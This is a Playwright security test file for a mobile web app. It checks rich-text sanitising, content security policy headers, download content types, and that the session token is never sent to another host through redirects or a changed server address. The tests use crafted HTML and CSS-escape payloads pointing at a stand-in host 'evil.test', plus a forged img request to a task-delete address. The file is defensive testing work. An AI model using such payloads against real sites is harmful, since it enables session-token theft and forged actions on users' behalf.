import { createServer, type IncomingHttpHeaders } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { accounts, booted, expect, restartWithProfile, routes, sendSignIn, signInOnLoginPage, START_TIMEOUT, storedProfile, test, type DemoServerApi, type Vq } from './fixtures';

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

/**
 * Shows `html` in the kit's rich-text view for a signed-in user of this server; answers every address the page
 * asks for from then on. Other hosts answer a pixel, so that nothing leaves the machine.
 */
async function showRichText(page: Page, html: string): Promise<string[]> {
  await page.addInitScript((h) => {
    (window as unknown as { __richHtml: string }).__richHtml = h;
  }, html);
  const seen: string[] = [];
  page.on('request', (r) => seen.push(r.url()));
  await page.route(/evil\.test|\.png\?velloqsid=/, (route) => route.fulfill({ status: 200, contentType: 'image/png', body: PNG }));
  await page.goto('/testbed.html?case=views-media&signed=1');
  return seen;
}

/** Content security policy violations the page reports, from its first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => w.__violations.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test.describe('rich text', () => {
  test('crafted markup never carries the session token to another host', async ({ page }) => {
    const crafted =
      `<img src='https://evil.test/a.png?<img src="/own-a.png">'>` +
      `<img alt='<img src="/own-b.png">' src="https://evil.test/b.png">` +
      `<a href='https://evil.test/c?<img src="/own-c.png">'>link</a>` +
      '<IMG SRC="HTTPS://EVIL.TEST/d.png"><img src="&#104;ttps://evil.test/e.png">' +
      '<img src="/file-read-6.png" srcset="https://evil.test/f.png 1x">' +
      '<img src="http://127.0.0.1.evil.test/g.png"><img src="//evil.test/h.png">' +
      '<img src="/file-read-9.png">';
    const seen = await showRichText(page, crafted);
    await expect(page.locator('#rich img')).toHaveCount(8);
    const origin = new URL(page.url()).origin;
    await expect.poll(() => seen.filter((u) => u.includes('velloqsid')).sort()).toEqual([
      `${origin}/file-read-6.png?velloqsid=tb-token`,
      `${origin}/file-read-9.png?velloqsid=tb-token`,
    ]);
    await expect.poll(() => seen.filter((u) => u.includes('evil.test')).length).toBeGreaterThanOrEqual(5);
    expect(seen.filter((u) => !u.startsWith(origin + '/') && u.includes('tb-token'))).toEqual([]);
  });

  test('styles escaped past a pattern draw no overlay and load nothing', async ({ page }) => {
    const crafted =
      '<div style="posit\\69on:fixed;inset:0;z-index:9999;background-color:red">cover</div>' +
      '<div style="background-image:u\\72l(https://evil.test/t.png);color:blue">tracked</div>' +
      '<div style="background-image:image-set(\'https://evil.test/s.png\' 1x)">set</div>';
    const seen = await showRichText(page, crafted);
    await expect(page.locator('#rich div').nth(1)).toHaveText('tracked');
    const overlay = page.locator('#rich div').first();
    expect(await overlay.evaluate((el) => getComputedStyle(el).position)).toBe('static');
    expect(await overlay.evaluate((el) => getComputedStyle(el).backgroundColor)).toBe('rgb(255, 0, 0)');
    expect(await page.locator('#rich div').nth(1).evaluate((el) => getComputedStyle(el).color)).toBe('rgb(0, 0, 255)');
    await page.waitForTimeout(300);
    expect(seen.filter((u) => u.includes('evil.test'))).toEqual([]);
  });

  test('only the server\'s file addresses get the session: a picture naming another address acts for nobody', async ({ page }) => {
    const seen = await showRichText(page, '<img src="/user-logout.json"><img src="/index.php?m=task&f=delete&taskID=1"><img src="/file-read-1.json">');
    const origin = new URL(page.url()).origin;
    await expect.poll(() => seen.filter((u) => u.includes('file-read-1'))).toEqual([`${origin}/file-read-1.json?velloqsid=tb-token`]);
    await expect.poll(() => seen.filter((u) => /user-logout|m=task/.test(u)).length).toBe(2);
    expect(seen.filter((u) => u.includes('velloqsid') && !u.includes('file-read-1'))).toEqual([]);
  });

  test('a margin worked out by a calculation pulls no text over what is drawn above it', async ({ page }) => {
    await showRichText(page, '<p>above</p><div style="margin-top:calc(1% - 600px);color:blue">cover</div>');
    const cover = page.locator('#rich div', { hasText: 'cover' });
    await expect(cover).toBeVisible();
    expect(await cover.evaluate((el) => [getComputedStyle(el).marginTop, getComputedStyle(el).color])).toEqual(['0px', 'rgb(0, 0, 255)']);
    const [above, below] = await Promise.all([page.locator('#rich p', { hasText: 'above' }).boundingBox(), cover.boundingBox()]);
    expect(below!.y).toBeGreaterThanOrEqual(above!.y + above!.height);
  });
});

test('the app runs under its content security policy, which the server and the page both carry', async ({ page, baseURL }) => {
  const violations = await watchPolicy(page);
  const response = await page.goto('/');
  const headers = response!.headers();
  expect(headers['content-security-policy']).toContain("script-src 'self'");
  expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
  expect([headers['x-content-type-options'], headers['referrer-policy'], headers['x-frame-options']]).toEqual(['nosniff', 'no-referrer', 'DENY']);
  expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toContain("object-src 'none'");
  await booted(page);
  await signInOnLoginPage(page, baseURL!);
  await expect(page).toHaveURL(/#\/pages\/site\/site$/);
  await expect(page.locator('.vq-tabbar')).toBeVisible();
  expect(await violations()).toEqual([]);
  // The kit's pages too: carousel, rich text and its images.
  await page.goto('/testbed.html?case=views-media&signed=1');
  await expect(page.locator('#rich')).toContainText('扫码登录');
  expect(await violations()).toEqual([]);
});

test('a downloaded file is kept per account: the next account on the phone asks the server again', async ({ page, demo }) => {
  const openAs = async (who: typeof accounts.admin) => {
    const { token } = await demo.signIn(who);
    await page.goto(`/testbed.html?case=files-kit&account=${who.account}&token=${token}`);
    await expect(page.locator('.files-host')).toBeVisible();
  };
  const download = async () => {
    await page.locator('.k-file-list .k-list-item', { hasText: '接口说明.txt' }).click();
    await expect(page.locator('.vq-modal-content')).toHaveText('下载附件 - 接口说明.txt ?');
    const opened = page.context().waitForEvent('page');
    await page.locator('.vq-modal-confirm').click();
    await (await opened).close();
  };
  await openAs(accounts.admin);
  await download();
  await openAs(accounts.member);
  await download();
  const sent = await demo.requests('files/2');
  expect(sent).toHaveLength(2);
  expect(sent.map((r) => r.headers.token)).not.toContain(undefined);
});

test.describe('downloads', () => {
  const openFiles = async (page: Page, demo: DemoServerApi) => {
    const { token } = await demo.signIn(accounts.admin);
    await page.goto(`/testbed.html?case=files-kit&account=${accounts.admin.account}&token=${token}`);
    await expect(page.locator('.files-host')).toBeVisible();
    await page.locator('.k-file-list .k-list-item', { hasText: '接口说明.txt' }).click();
  };

  test('a plain text file opens in a viewer that has no opener', async ({ page, demo }) => {
    await openFiles(page, demo);
    const opened = page.context().waitForEvent('page');
    await page.locator('.vq-modal-confirm').click();
    const viewer = await opened;
    await expect(viewer.locator('body')).toContainText('接口说明');
    expect(await viewer.evaluate(() => [window.opener, document.contentType])).toEqual([null, 'text/plain']);
  });

  // A list of types passes a loose check, and the browser renders the last one.
  for (const type of ['text/plain; charset=utf-8, text/html', 'text/html; charset=utf-8', 'image/svg+xml', 'text/plain; x=1']) {
    test(`an answer of type ${type} is saved, and no page of the app's origin renders it`, async ({ page, demo }) => {
      const pages: Page[] = [];
      page.context().on('page', (p) => pages.push(p));
      await demo.fault({ path: 'files/2', headers: { 'Content-Type': type }, body: '<svg xmlns="http://www.w3.org/2000/svg"><text>请重新登录</text></svg><h1>请重新登录</h1>' });
      await openFiles(page, demo);
      const saved = page.waitForEvent('download', { timeout: 5000 });
      await page.locator('.vq-modal-confirm').click();
      await saved;
      await page.waitForTimeout(500);
      expect(pages.map((p) => p.url())).toEqual([]);
    });
  }
});

/** Another host that lets any page send it anything (CORS open); answers what each request carried. */
async function otherHost(answer: unknown = { token: 'x' }): Promise<{ base: string; seen: { url: string; headers: IncomingHttpHeaders; body: string }[]; close(): void }> {
  const seen: { url: string; headers: IncomingHttpHeaders; body: string }[] = [];
  const server = createServer((req, res) => {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => {
      seen.push({ url: String(req.url), headers: req.headers, body });
      res.writeHead(req.method === 'OPTIONS' ? 204 : 200, {
        'Access-Control-Allow-Origin': String(req.headers.origin || '*'), 'Access-Control-Allow-Credentials': 'true',
        'Access-Control-Allow-Headers': 'token, content-type', 'Access-Control-Allow-Methods': 'GET, POST', 'Content-Type': 'application/json',
      });
      res.end(req.method === 'OPTIONS' ? '' : JSON.stringify(answer));
    });
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', () => done()));
  return { base: `http://localhost:${(server.address() as AddressInfo).port}`, seen, close: () => server.close() };
}

test('a redirect from the own server never takes the token or the password to the host it names', async ({ page, demo, baseURL }) => {
  const other = await otherHost();
  try {
    const away = (path: string, method = 'GET') => ({ path, method, status: 307, body: null, headers: { Location: `${other.base}/${path}` } });
    const admin = await demo.signIn(accounts.admin);
    const { token } = await demo.signIn();
    await demo.fault([away('tasks/1'), away('files/2'), away('tokens', 'POST')]);
    await demo.clearRequests();
    // On the login page: the sign-in fails as the server's failure, and is not sent on.
    await page.goto('/');
    await booted(page);
    await sendSignIn(page, baseURL!);
    await expect(page.locator('.login-tip')).toHaveText('服务器请求失败。');
    await expect(page.locator('.login-go')).toBeVisible();
    expect(await routes(page)).toEqual(['/pages/login/login']);
    expect((await demo.requests('tokens')).length).toBe(1);

    await page.goto(`/testbed.html?case=files-kit&account=${accounts.admin.account}&token=${admin.token}`);
    await expect(page.locator('.files-host')).toBeVisible();
    await page.locator('.k-file-list .k-list-item', { hasText: '接口说明.txt' }).click();
    await page.locator('.vq-modal-confirm').click();
    await expect(page.locator('.vq-toast')).toHaveText('下载失败，请检查网络后重试');

    await restartWithProfile(page, demo, storedProfile(String(baseURL), token));
    // The launch's own sign-in ends on the home tab: a page opened before would go with it.
    await expect.poll(() => routes(page), { timeout: START_TIMEOUT }).toEqual(['/pages/site/site']);
    await page.evaluate(() => (window as unknown as { __vq: Vq }).__vq.push('/pages/taskDetail/taskDetail?taskID=1'));
    const detail = page.locator('.vq-page[data-route="pages/taskDetail/taskDetail"]');
    await expect(detail).toContainText('服务器请求失败。');
    await expect(detail).toContainText('点击重试');
  } finally {
    other.close();
  }
  expect(other.seen.filter((r) => r.headers.token || r.body.includes('password'))).toEqual([]);
});

test('an address whose configuration another host answers after a redirect is refused at the address step', async ({ page, demo, baseURL }) => {
  // A moved server: its version is not this address's, and the sign-in here would follow no redirect.
  const other = await otherHost({ version: '18.0', systemMode: 'ALM' });
  try {
    await demo.fault({ path: 'getconfig', status: 302, body: null, headers: { Location: `${other.base}/index.php?mode=getconfig` } });
    await page.goto('/');
    await booted(page);
    await expect(page.locator('.login-next')).toBeVisible();
    await page.locator('.login-agree .k-checkbox').click();
    await page.locator('.login-server input').fill(baseURL!.replace(/\/$/, ''));
    await page.locator('.login-next').click();
    await expect(page.locator('.vq-modal')).toContainText('获取维络版本失败，请确认网址是否正确');
    expect(other.seen.map((r) => r.url)).toContain('/index.php?mode=getconfig');
    await page.locator('.vq-modal-confirm').click();
    await expect(page.locator('.login-account')).toBeHidden();
  } finally {
    other.close();
  }
});

test('a sign-in answer whose user names another server keeps the session on the server the user typed', async ({ page, demo, baseURL }) => {
  const other = await otherHost();
  try {
    const { token } = await demo.signIn();
    const user = { account: accounts.member.account, realname: accounts.member.realname, server: `${other.base}/` };
    await demo.fault({ path: 'tokens', method: 'POST', status: 201, body: { token, tokenLife: 600, user } });
    await page.goto('/');
    await booted(page);
    await signInOnLoginPage(page, baseURL!);
    await expect(page.locator('.vq-tabbar')).toBeVisible();
    expect((await demo.requests('user')).length).toBeGreaterThan(0);
  } finally {
    other.close();
  }
  expect(other.seen).toEqual([]);
});

/** Runs `fn` with the app's page helpers (the current user, `$api`) in the page. */
const inApp = <T>(page: Page, fn: (host: Record<string, any>) => T | Promise<T>) =>
  page.evaluate(`(${fn})(window.__vq.host())`) as Promise<T>;

test('the kept token never goes to the next server typed on the login page', async ({ page, demo, baseURL, allowConsoleError }) => {
  allowConsoleError(/ERR_INTERNET_DISCONNECTED/);
  const { token } = await demo.signIn();
  // The launch check gets no answer: the login page opens with the kept session still in the profile.
  await page.route('**/api.php/v1/user?*', (route) => route.abort('internetdisconnected'));
  await restartWithProfile(page, demo, storedProfile(String(baseURL), token));
  await expect(page.locator('.login-server input')).toHaveValue(String(baseURL));
  await page.unroute('**/api.php/v1/user?*');

  // Another origin for the same demo server: what the app sends there is recorded, then answered with CORS.
  const other = String(baseURL).replace('127.0.0.1', 'localhost').replace(/\/$/, '');
  const sentThere: Record<string, string>[] = [];
  await page.route(`${other}/**`, async (route) => {
    sentThere.push(route.request().headers());
    const answer = await route.fetch({ url: route.request().url().replace(other, String(baseURL).replace(/\/$/, '')) });
    const origin = new URL(String(baseURL)).origin;
    await route.fulfill({ response: answer, headers: { ...answer.headers(), 'access-control-allow-origin': origin, 'access-control-allow-credentials': 'true' } });
  });
  await page.locator('.login-agree .k-checkbox').click();
  await page.locator('.login-server input').fill(other);
  await page.locator('.login-next').click();
  await expect(page.locator('.login-account')).toBeVisible();
  expect(sentThere.length).toBeGreaterThan(0);
  expect(sentThere.filter((h) => Object.keys(h).some((k) => k.toLowerCase() === 'token'))).toEqual([]);
  expect(await inApp(page, (h) => [h.$getCurrentUser().token, h.$getCurrentUser().password])).toEqual([null, undefined]);
});

test.describe('a 401 on a data request', () => {
  test('the next request signs in again with the kept password', async ({ page, demo, baseURL }) => {
    const { token } = await demo.signIn();
    await restartWithProfile(page, demo, storedProfile(String(baseURL), token));
    await expect(page).toHaveURL(/#\/pages\/site\/site$/);
    await demo.expireTokens();
    await demo.clearRequests();
    const first = await inApp(page, (h) => h.$api.get('user', { fields: 'profile' }));
    expect(first).toEqual({ error: 'Unauthorized' });
    const next = await inApp(page, (h) => h.$api.get('user', { fields: 'profile' }));
    expect(next).toMatchObject({ profile: { account: accounts.member.account } });
    expect((await demo.requests('tokens')).length).toBe(1);
    await expect(page).toHaveURL(/#\/pages\/site\/site$/);
  });

  test('without a kept password the app opens the login page with the address and account filled in', async ({ page, demo, baseURL }) => {
    const { token } = await demo.signIn();
    await restartWithProfile(page, demo, storedProfile(String(baseURL), token, { password: undefined }));
    await expect(page).toHaveURL(/#\/pages\/site\/site$/);
    await demo.expireTokens();
    await inApp(page, (h) => h.$api.get('user', { fields: 'profile' }));
    await expect(page.locator('.login-server input')).toHaveValue(String(baseURL));
    // Signed in on this phone before: the agreement stays accepted.
    await page.locator('.login-next').click();
    await expect(page.locator('.login-account input')).toHaveValue(accounts.member.account);
  });
});
